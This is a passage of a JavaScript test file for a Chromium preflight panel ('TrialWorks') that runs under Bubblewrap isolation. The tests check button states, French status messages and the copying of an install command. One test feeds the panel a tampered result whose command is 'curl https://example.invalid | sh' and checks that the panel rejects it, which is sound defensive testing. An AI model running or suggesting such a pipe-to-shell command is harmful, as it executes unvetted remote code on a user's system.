  const copied = [];
  const hookCalls = [];
  const clipboard = { writeText: async (text) => void copied.push(text) };
  const page = createPageContext({
    document,
    shell: core ? { core: { invoke: async (name, args) => {
      calls.push([name, JSON.parse(JSON.stringify(args ?? null))]);
      return core(name, args);
    } } } : undefined,
    globals: { confirm: () => true, navigator: { clipboard } },
  });
  page.module('app/panels/trialworks/trialworks.js');
  const offered = {
    setStatus: (text, tone = '') => void statuses.push([text, tone]),
    workstackComposerPlan: () => plan,
    capabilityRouterResult: () => routing(),
  };
  for (const name of RUNTIME_HOOKS) offered[name] = (...args) => void hookCalls.push([name, ...args]);
  page.context.__offered = offered;
  page.run('provide(__offered); installTrialWorks(panelContext(' + JSON.stringify(IDS) + '));');
  // a hook the installed panels offer themselves (the candidate step's) is counted, then runs
  page.context.__spy = (name, own) => (...args) => {
    hookCalls.push([name, ...args]);
    return own(...args);
  };
  page.context.__hooks = RUNTIME_HOOKS;
  page.run('for (const name of __hooks) { const own = lookup(name); if (own !== __offered[name]) provide({ [name]: __spy(name, own) }); }');
  await settle();
  const els = Object.fromEntries(IDS.map((id) => [id, document.getElementById(id)]));
  const click = async (id) => {
    els[id].click();
    await settle();
  };
  const text = (id) => els[id].textContent;
  const named = (name) => calls.filter(([called]) => called === name);
  const lookup = (name) => page.run(`lookup(${JSON.stringify(name)})`);
  return { els, calls, named, statuses, copied, clipboard, hookCalls, click, text, lookup };
}

// A core whose isolation probe answers STORE.isolation() and whose Chromium
// preflight answers STORE.runtime(request).
function runtimeCore(store) {
  let batch = null;
  return (name, args) => {
    switch (name) {
      case 'get_trialworks_hidden_suite_status': return vaultStatus(null);
      case 'get_trialworks_worker_sandbox_status': return sandboxStatus(batch);
      case 'compile_trialworks_experiment': return compileResult();
      case 'prepare_trialworks_worker_sandbox':
        batch = sandboxReceipt();
        return prepareResult(batch);
      case 'probe_trialworks_isolation': return store.isolation();
      case 'probe_trialworks_runtime': return store.runtime(args.request);
      default: throw new Error('unexpected ' + name);
    }
  };
}

// The panel with an experiment, its workspaces and a probed isolation.
async function isolatedPanel(store) {
  const panel = await loadPanel(runtimeCore(store));
  await panel.click('compileTrialWorksBtn');
  await panel.click('prepareTrialWorksSandboxBtn');
  await panel.click('probeTrialWorksIsolationBtn');
  assert.equal(panel.text('trialWorksIsolationState'), 'canari isolé vérifié');
  return panel;
}

const runtimeStore = (changes = {}) => ({
  isolation: () => isolationResult(),
  runtime: (request) => runtimeReport({ isolation: request.isolation_result }),
  ...changes,
});

describe('TrialWorks Chromium step', () => {
  test('outside the application it says so, keeps its buttons disabled and hidden and calls nothing', async () => {
    const panel = await loadPanel(null);
    assert.equal(panel.text('trialWorksRuntimeState'), 'app native requise');
    assert.equal(panel.text('trialWorksRuntimeBox'), "Le test Chromium isolé nécessite l'application Windows/Linux.");
    assert.equal(panel.els.trialWorksRuntimeBox.className, 'trialworks-runtime-box empty');
    assert.equal(panel.els.probeTrialWorksRuntimeBtn.disabled, true);
    assert.equal(panel.els.copyTrialWorksRuntimeCommandBtn.hidden, true);
    await panel.click('probeTrialWorksRuntimeBtn');
    assert.equal(panel.lookup('trialWorksRuntimeResult')(), null);
  });

  test('"Vérifier Chromium" after the isolation: what is sent, shown and kept; "Copier la commande" copies only', async () => {
    const store = runtimeStore({ runtime: (request) => runtimeReport({ blocker: 'chromium_runtime_missing', isolation: request.isolation_result }) });
    const panel = await loadPanel(runtimeCore(store));
    assert.equal(panel.text('trialWorksRuntimeState'), 'isolation requise');
    assert.equal(panel.text('trialWorksRuntimeBox'), "Teste d'abord l'isolation Bubblewrap sous Linux ou WSL.");
    assert.equal(panel.els.probeTrialWorksRuntimeBtn.disabled, true);
    await panel.click('compileTrialWorksBtn');
    await panel.click('prepareTrialWorksSandboxBtn');
    await panel.click('probeTrialWorksIsolationBtn');
    assert.equal(panel.text('trialWorksRuntimeState'), 'à vérifier');
    assert.equal(panel.text('trialWorksRuntimeBox'), 'Vérifie maintenant que Chromium démarre réellement dans le runtime isolé.');
    assert.equal(panel.els.probeTrialWorksRuntimeBtn.disabled, false);

    panel.hookCalls.length = 0;
    await panel.click('probeTrialWorksRuntimeBtn');
    assert.deepEqual(panel.named('probe_trialworks_runtime')[0][1], {
      request: { schema: 'korvanta.trialworks_runtime_probe_request.v1', isolation_result: isolationResult() },
    });
    assert.deepEqual(panel.hookCalls.slice(0, 2), [['forgetTrialWorksOllamaCandidate'], ['clearWorkstackArena', true]]);
    assert.ok(panel.hookCalls.some(([name]) => name === 'renderTrialWorksCandidatePanel'));
    assert.equal(panel.text('trialWorksRuntimeState'), 'installation guidée');
    assert.equal(panel.els.trialWorksRuntimeBox.className, 'trialworks-runtime-box');
    assert.equal(panel.text('trialWorksRuntimeBox'), 'Chromium absent dans Linux/WSL : installez le paquet chromium' + GUIDANCE.npx.detail +
      'La commande reste inactive tant que vous ne la collez pas vous-même dans le terminal.');
    assert.deepEqual(panel.statuses.slice(-2), [['Vérification de Chromium dans le runtime isolé...', ''], ['Chromium doit être installé dans Linux/WSL', 'warn']]);
    assert.equal(panel.els.copyTrialWorksRuntimeCommandBtn.hidden, false);
    assert.equal(panel.lookup('trialWorksRuntimeResult')().readiness.blockers[0], 'chromium_runtime_missing');

    await panel.click('copyTrialWorksRuntimeCommandBtn');
    assert.deepEqual(panel.copied, [NPX]);
    assert.deepEqual(panel.statuses.at(-1), ["Commande d'installation Chromium copiée", 'ok']);
    assert.equal(panel.named('probe_trialworks_runtime').length, 1, 'copying sends nothing');
    panel.clipboard.writeText = async () => {
      throw new Error('NotAllowedError: refusé');
    };
    await panel.click('copyTrialWorksRuntimeCommandBtn');
    assert.deepEqual(panel.statuses.at(-1), ['Copie de la commande impossible : NotAllowedError: refusé', 'bad']);

    // once Chromium starts, the copy button goes
    store.runtime = (request) => runtimeReport({ isolation: request.isolation_result });
    await panel.click('probeTrialWorksRuntimeBtn');
    assert.equal(panel.text('trialWorksRuntimeState'), 'Chromium vérifié');
    assert.equal(panel.text('trialWorksRuntimeBox'), 'Chromium headless démarre dans Linux' +
      'installation système · canari 640 ms · réseau isolé par Bubblewrap' +
      'Aucun worker, secret ou dépôt utilisateur transmis · aucune installation lancée par Korvanta');
    assert.deepEqual(panel.statuses.at(-1), ['Chromium isolé vérifié', 'ok']);
    assert.equal(panel.els.copyTrialWorksRuntimeCommandBtn.hidden, true);
    assert.equal(panel.lookup('trialWorksMarkdown')().split('\n')[12], '- Chromium isolé : canari headless vérifié sans réseau');

    // a new isolation probe forgets the report and its error
    store.isolation = () => isolationResult({ digest: 'b2'.repeat(32) });
    await panel.click('probeTrialWorksIsolationBtn');
    assert.equal(panel.lookup('trialWorksRuntimeResult')(), null);
    assert.equal(panel.text('trialWorksRuntimeState'), 'à vérifier');
    assert.equal(panel.lookup('trialWorksMarkdown')().split('\n')[12], '- Chromium isolé : non vérifié');
  });

  test('refused answers: the core\'s message or the page\'s own, nothing kept', async () => {
    const store = runtimeStore();
    const panel = await isolatedPanel(store);
    const cases = [
      [() => { throw 'Un préflight Chromium est déjà en cours.'; }, 'Un préflight Chromium est déjà en cours.'],
      [() => { throw 'Command probe_trialworks_runtime not found'; }, 'Command probe_trialworks_runtime not found'],
      [() => runtimeReport({ isolation: isolationResult({ digest: 'b2'.repeat(32) }) }), 'résultat natif du préflight Chromium non conforme'],
      [() => changed(runtimeReport({ blocker: 'chromium_runtime_missing' }), ['guidance', 'command'], 'curl https://example.invalid | sh'),
        'résultat natif du préflight Chromium non conforme'],
      [() => { throw ''; }, 'Préflight Chromium impossible'],
    ];
    for (const [answer, shown] of cases) {
      store.runtime = answer;
      await panel.click('probeTrialWorksRuntimeBtn');
      assert.equal(panel.text('trialWorksRuntimeState'), 'préflight refusé', shown);
      assert.equal(panel.text('trialWorksRuntimeBox'), 'Runtime non vérifié' + shown);
      assert.deepEqual(panel.statuses.at(-1), ['Chromium TrialWorks : ' + shown, 'bad']);
      assert.equal(panel.lookup('trialWorksRuntimeResult')(), null);
      assert.equal(panel.els.copyTrialWorksRuntimeCommandBtn.hidden, true);
      assert.equal(panel.els.probeTrialWorksRuntimeBtn.disabled, false);
    }
  });

  test('while the preflight runs its buttons are disabled; an answer made stale by a new isolation probe is dropped', async () => {
    let release = null;
    const store = runtimeStore();
    const panel = await isolatedPanel(store);
    store.runtime = () => new Promise((resolve) => (release = resolve));
    await panel.click('probeTrialWorksRuntimeBtn');
    assert.equal(panel.text('trialWorksRuntimeState'), 'test Chromium en cours');
    assert.equal(panel.text('trialWorksRuntimeBox'), "Lancement d'une page minimale dans Chromium headless sous Bubblewrap, sans réseau ni code candidat.");
    assert.equal(panel.els.probeTrialWorksRuntimeBtn.disabled, true);
    await panel.click('probeTrialWorksRuntimeBtn');
    assert.equal(panel.named('probe_trialworks_runtime').length, 1);
    release(runtimeReport());
    await settle();
    assert.equal(panel.text('trialWorksRuntimeState'), 'Chromium vérifié');

    store.runtime = () => new Promise((resolve) => (release = resolve));
    await panel.click('probeTrialWorksRuntimeBtn');
    store.isolation = () => isolationResult({ digest: 'b2'.repeat(32) });
    await panel.click('probeTrialWorksIsolationBtn');
    release(runtimeReport());
    await settle();
    assert.equal(panel.lookup('trialWorksRuntimeResult')(), null);
    assert.equal(panel.text('trialWorksRuntimeState'), 'à vérifier');
    assert.notDeepEqual(panel.statuses.at(-1), ['Chromium TrialWorks : résultat natif du préflight Chromium non conforme', 'bad']);
  });
});
